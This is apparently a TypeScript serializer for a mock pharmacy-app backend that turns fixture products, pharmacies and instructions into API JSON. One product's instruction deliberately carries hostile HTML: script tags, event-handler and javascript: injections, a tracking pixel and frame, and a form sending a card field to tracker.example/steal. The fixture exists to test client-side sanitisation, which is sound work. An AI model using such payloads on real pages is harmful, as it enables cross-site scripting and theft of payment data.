// The JSON forms of the main API's records, spelled key by key as the backend sends them. Fields that a
// record leaves out are omitted, never sent as null.

import type { ApiPayload, JsonValue } from "../envelope";
import type { AddressFixture } from "../fixtures/addresses";
import type { CityFixture, MetroFixture } from "../fixtures/cities";
import { cityMapPath, manufacturerImagePath } from "../fixtures/images";
import type { PharmacyFixture, ProductFixture } from "../fixtures/index";
import type { DiseaseRow, ManufacturerRow, SubstanceRow } from "../fixtures/medicines";
import { escapeHtml as html, priceText } from "../fixtures/text";

/**
 * The same shape as the envelope's ApiPayload, which is why payload() can return what obj() builds
 * without a cast.
 */
export type JsonObject = { [key: string]: JsonValue };

/** Drops the keys whose value is undefined. */
export function obj(fields: Record<string, JsonValue | undefined>): JsonObject {
  // A new object is filled, so the caller's fields stay unchanged. Only the top level is looked
  // at; an undefined inside a nested object would stay there.
  const out: JsonObject = {};
  for (const [key, value] of Object.entries(fields)) {
    // The test is against undefined alone. False, 0, "" and null pass, so a product with
    // prescription false still sends that key, and a quantity of 0 is sent too.
    if (value !== undefined) out[key] = value;
  }
  return out;
}

/**
 * Gives the fields the type that okEnvelope takes. That function deletes the keys auth_token,
 * status and error from a payload before it sets its own, so a field with one of these names would
 * not reach the client.
 */
export function payload(fields: Record<string, JsonValue | undefined>): ApiPayload {
  return obj(fields);
}

/** Where the request came from, so that picture addresses point back at this backend. */
export interface WireOrigin {
  /** "http://127.0.0.1:8787" */
  origin: string;
}

export function staticUrl(origin: WireOrigin, path: string): string {
  return `${origin.origin}/static/${path}`;
}

/** The renditions of a picture, in the order the backend writes them. */
export const RENDITIONS = [
  "desktopSmall",
  "tabletLarge",
  "tabletMedium",
  "phoneMedium",
  "previewDesktopMedium",
  "previewTabletMedium",
  "previewTouch",
  "letter",
  "default",
] as const;

/** The same vector picture serves every rendition and density. */
export function imageData(origin: WireOrigin, path: string): JsonObject {
  const url = staticUrl(origin, path);
  const data: JsonObject = {};
  // The key "default" occurs on two levels: outside it is one of the renditions, inside it is the
  // normal density beside "retina". The keys come out in the order of RENDITIONS.
  for (const rendition of RENDITIONS) data[rendition] = { default: url, retina: url };
  return data;
}

export function cityJson(city: CityFixture): JsonObject {
  return {
    title: city.title,
    id: city.id,
    latitude: city.latitude,
    longitude: city.longitude,
    region: city.region,
    title_prepositional: city.prepositional,
  };
}

/**
 * pharmacyJson hands this function straight to map, which also passes an index and the array. A
 * second parameter added here would silently receive the index; the same holds for substanceJson
 * and diseaseJson.
 */
export function metroJson(station: MetroFixture): JsonObject {
  return { id: station.id, title: station.title, color: station.color };
}

/**
 * Sends every metro station, and an empty list when there is none, where storeJson sends the first
 * one or leaves the key out. The position goes out twice: as two named fields and as a pair with
 * the latitude first.
 */
export function pharmacyJson(origin: WireOrigin, pharmacy: PharmacyFixture): JsonObject {
  return {
    id: pharmacy.id,
    title: pharmacy.title,
    address: pharmacy.address,
    metro: pharmacy.metro.map(metroJson),
    schedule: pharmacy.schedule,
    phone: pharmacy.phone,
    image: imageData(origin, pharmacy.image),
    latitude: pharmacy.latitude,
    longitude: pharmacy.longitude,
    coordinates: [pharmacy.latitude, pharmacy.longitude],
    work24: pharmacy.work24,
  };
}

export function storeJson(pharmacy: PharmacyFixture): JsonObject {
  // Undefined for a pharmacy without stations; obj() then drops metro_station from the answer. The
  // schedule travels here as working_time, not as schedule.
  const station = pharmacy.metro[0];
  return obj({
    id: pharmacy.id,
    title: pharmacy.title,
    address: pharmacy.address,
    phone: pharmacy.phone,
    license: pharmacy.license,
    metro_station: station === undefined ? undefined : metroJson(station),
    working_time: pharmacy.schedule,
  });
}

export function manufacturerJson(origin: WireOrigin, maker: ManufacturerRow): JsonObject {
  return {
    id: maker.id,
    logo: imageData(origin, manufacturerImagePath(maker)),
    title: maker.title,
    slug: maker.slug,
  };
}

export function substanceJson(row: SubstanceRow): JsonObject {
  return { id: row.id, title: row.title, title_latin: row.latin, slug: row.slug };
}

export function diseaseJson(row: DiseaseRow): JsonObject {
  return { id: row.id, title: row.title, slug: row.slug };
}

export function subtitleJson(product: ProductFixture): JsonObject {
  // With form "таблетки", dose "500 мг", pack "10 шт." and maker "М", short is "500 мг, 10 шт."
  // and full is "таблетки 500 мг, 10 шт., М". An empty dose leaves out its comma as well, so short
  // is just "10 шт.".
  const short = product.dose === "" ? product.packLabel : `${product.dose}, ${product.packLabel}`;
  return { full: `${product.form} ${short}, ${product.manufacturer.title}`, short };
}

/**
 * Built from the product id alone, so a product has the same three ids in every list and on its
 * page: product 7 gives pv7, pc7 and pa7.
 */
export function countersJson(product: ProductFixture): JsonObject {
  return { card_view: `pv${product.id}`, card_click: `pc${product.id}`, card_add: `pa${product.id}` };
}

export function attributesJson(product: ProductFixture): JsonObject {
  // Decides whether the pack label goes out as count or as volume; the other key is dropped by
  // obj(). The units are compared exactly, dots included, so "шт" without its dot would count as a
  // volume.
  const counted = product.unit === "шт." || product.unit === "пак." || product.unit === "доз";
  return obj({
    count: counted ? product.packLabel : undefined,
    dose: product.dose === "" ? undefined : product.dose,
    volume: counted ? undefined : product.packLabel,
  });
}

export function productPriceJson(product: ProductFixture): JsonObject {
  // The current price is the lowest one, so current and min carry the same text. The prices are
  // sent as formatted text, not as numbers.
  return {
    current: priceText(product.minPrice),
    min: priceText(product.minPrice),
    max: priceText(product.maxPrice),
  };
}

/**
 * Extends WireOrigin so that the same object can be passed on to imageData and manufacturerJson.
 */
export interface ProductListContext extends WireOrigin {
  /** Products that some pharmacy of the session's city holds. */
  available: ReadonlySet<number>;
}

/** The product as lists show it: no instruction and no nested product lists. */
export function productCardJson(
  context: ProductListContext,
  product: ProductFixture,
  quantity?: number,
): JsonObject {
  // Goes through obj() because quantity is optional and must vanish when the caller gives none.
  // Delivery depends on the prescription flag alone, so a product can be deliverable while
  // available is false.
  return obj({
    id: product.id,
    title: product.title,
    subtitle: subtitleJson(product),
    image: imageData(context, product.image),
    manufacturer: manufacturerJson(context, product.manufacturer),
    prescription: product.prescription,
    catalog_section_id: product.section.id,
    slug: product.slug,
    available: context.available.has(product.id),
    quantity,
    price: productPriceJson(product),
    counters: countersJson(product),
    is_advert: product.isAdvert,
    productForm: product.form,
    attributes: attributesJson(product),
    is_available_to_delivery: !product.prescription,
  });
}

export interface ProductLookup {
  /**
   * Undefined means that the id is unknown; cards() then skips it.
   */
  product(id: number): ProductFixture | undefined;
}

function cards(context: ProductListContext, lookup: ProductLookup, ids: readonly number[]): JsonValue[] {
  // Returning an empty array removes an unknown id without leaving a gap: ids 5, 9, 7 with 9
  // unknown give the cards of 5 and 7, in that order. Linked products become cards, not pages, so
  // two products that name each other as analogues cannot recurse.
  return ids.flatMap((id) => {
    const product = lookup.product(id);
    return product === undefined ? [] : [productCardJson(context, product)];
  });
}

/** The product page's product: the card plus the instruction, substances, diseases and linked products. */
export function productPageJson(
  context: ProductListContext,
  lookup: ProductLookup,
  product: ProductFixture,
): JsonObject {
  // Built once, and its nested parts are reused below, so the page and the lists show the same
  // subtitle, price and availability. No quantity is passed, and the page has no such key.
  const card = productCardJson(context, product);
  return obj({
    id: product.id,
    title: product.title,
    subtitle: card.subtitle,
    image: card.image,
    descriptionShort: product.family.about,
    description: descriptionsJson(product),
    manufacturer: card.manufacturer,
    prescription: product.prescription,
    catalog_section_id: product.section.id,
    slug: product.slug,
    available: card.available,
    price: card.price,
    counters: card.counters,
    is_advert: product.isAdvert,
    productForm: product.form,
    attributes: card.attributes,
    relatedProducts: { title: "Аналоги", products: cards(context, lookup, product.analogues) },
    otherPackages: cards(context, lookup, product.otherPackages),
    substance: product.substances.map(substanceJson),
    diseases: product.diseases.map(diseaseJson),
    otherProductForms: cards(context, lookup, product.otherForms),
    is_available_to_delivery: !product.prescription,
  });
}

function dosageText(product: ProductFixture): string {
  // The order of the checks matters. Unit "г" decides before the form is looked at, and the nasal
  // and suppository forms must come before "мл", or a nasal spray measured in "мл" would get the
  // text for taking by mouth.
  if (product.unit === "г") return "Наружно. Наносить тонким слоем на пораженный участок 2–3 раза в сутки.";
  // A word stem is searched, so different endings match, but the search is case-sensitive and
  // expects a lower-case form.
  if (product.form.includes("назальн"))
    return "Интраназально, по 1 впрыскиванию или 1–2 капле в каждый носовой ход до 3 раз в сутки.";
  if (product.form.includes("суппозитор")) return "Ректально, по 1 суппозиторию до 3 раз в сутки.";
  if (product.unit === "мл") return "Внутрь, дозу отмеряют мерной ложкой или шприцем-дозатором из упаковки.";
  return "Внутрь, запивая водой. Дозу и длительность приема определяет врач или инструкция.";
}

/**
 * The product whose instruction carries markup that a client must never run or fetch: scripts, event
 * handlers, script links, remote pictures and frames, forms and inline styles, as a careless content
 * editor or a compromised feed could send them. Around it the section holds ordinary text, a list, a
 * table and an https link, which must survive.
 */
export const HOSTILE_INSTRUCTION_TITLE = "Ацетилсалициловая кислота, таблетки 500 мг, 10 шт.";

/**
 * The last three strings are one paragraph split in mid-sentence, so the pieces are joined with
 * nothing between them.
 */
const hostileInstruction = [
  '<p style="position:fixed;top:0;left:0;font-size:64px">Перед применением проконсультируйтесь с врачом.</p>',
  "<script>window.__instructionRan = true;</script>",
  '<img src="x" onerror="window.__instructionRan = true">',
  '<img src="https://tracker.example/pixel.gif" alt="">',
  '<svg onload="window.__instructionRan = true"><circle r="10"></circle></svg>',
  '<iframe src="https://tracker.example/frame"></iframe>',
  "<style>body { display: none; }</style>",
  '<form action="https://tracker.example/steal"><input name="card"><button>Отправить</button></form>',
  "<h3>Дозировка по возрасту</h3>",
  "<table><tr><th>Возраст</th><th>Разовая доза</th></tr><tr><td>Взрослые</td><td>500 мг</td></tr></table>",
  '<ul><li onclick="window.__instructionRan = true">Не превышайте дозу.</li></ul>',
  '<p>Подробнее — в <a href="javascript:window.__instructionRan = true">листке-вкладыше</a>, ',
  '<a href="data:text/html,<script>alert(1)</script>">памятке</a> и на ',
  '<a href="https://curolo.example/aspirin/" target="_top">сайте производителя</a>.</p>',
].join("");

/** The instruction's sections, as small, safe HTML (one product's as hostile HTML, see above). */
export function descriptionsJson(product: ProductFixture): JsonValue[] {
  // Fixture texts are escaped one by one before the tags are put around them; escaping the
  // finished string would turn the list tags into visible text.
  const substances = product.substances
    .map((row) => `<li>${html(row.title)} (${html(row.latin)})</li>`)
    .join("");
  // Lower-cased before escaping, so that the change touches the title and not the entities that
  // escaping adds. With no diseases the section is still sent, with an empty list.
  const indications = product.diseases
    .map((row) => `<li>${html(row.title.toLocaleLowerCase("ru-RU"))}</li>`)
    .join("");
  // Seven sections for an ordinary product. A title that equals HOSTILE_INSTRUCTION_TITLE exactly
  // adds an eighth, "special", whose text skips html() so that its tags arrive as markup.
  return [
    {
      title: "Показания к применению",
      section: "indications",
      text: `<p>${html(product.family.about)}</p><ul>${indications}</ul>`,
    },
    {
      title: "Состав",
      section: "composition",
      text: `<p>Действующие вещества${product.dose === "" ? "" : ` (${html(product.dose)})`}:</p><ul>${substances}</ul>`,
    },
    { title: "Способ применения и дозы", section: "dosage", text: `<p>${html(dosageText(product))}</p>` },
    {
      title: "Противопоказания",
      section: "contraindications",
      text: "<ul><li>повышенная чувствительность к компонентам препарата;</li><li>беременность и период грудного вскармливания — только по назначению врача.</li></ul>",
    },
    {
      title: "Условия хранения",
      section: "storage",
      text: "<p>При температуре не выше 25 °C, в защищенном от света и <b>недоступном для детей</b> месте.</p>",
    },
    {
      title: "Условия отпуска",
      section: "dispensing",
      text: product.prescription ? "<p>По рецепту.</p>" : "<p>Без рецепта.</p>",
    },
    {
      title: "Производитель",
      section: "manufacturer",
      text: `<p>${html(product.manufacturer.title)}, ${html(product.manufacturer.country)}</p>`,
    },
    ...(product.title === HOSTILE_INSTRUCTION_TITLE
      ? [{ title: "Особые указания", section: "special", text: hostileInstruction }]
      : []),
  ];
}

/** One map picture per platform and scale; the dev backend draws one per city. */
export function mapImageJson(origin: WireOrigin, cityId: number): JsonObject {
  const url = staticUrl(origin, cityMapPath(cityId));
  const out: JsonObject = {};
  for (const platform of ["ios", "android"]) {
    // Two platforms and five scales give ten keys, from ios_x1 to android_x4. A dot is written as
    // an underscore, so scale 1.5 is ios_x1_5.
    for (const scale of ["1", "1_5", "2", "3", "4"]) out[`${platform}_x${scale}`] = url;
  }
  return out;
}

/**
 * The keys are renamed on the way out: the city id goes as regionId and the place id as
 * coordinatesId. The coordinates themselves are not part of the answer.
 */
export function addressSuggestJson(address: AddressFixture): JsonObject {
  return { regionId: address.cityId, title: address.title, coordinatesId: address.placeId };
}
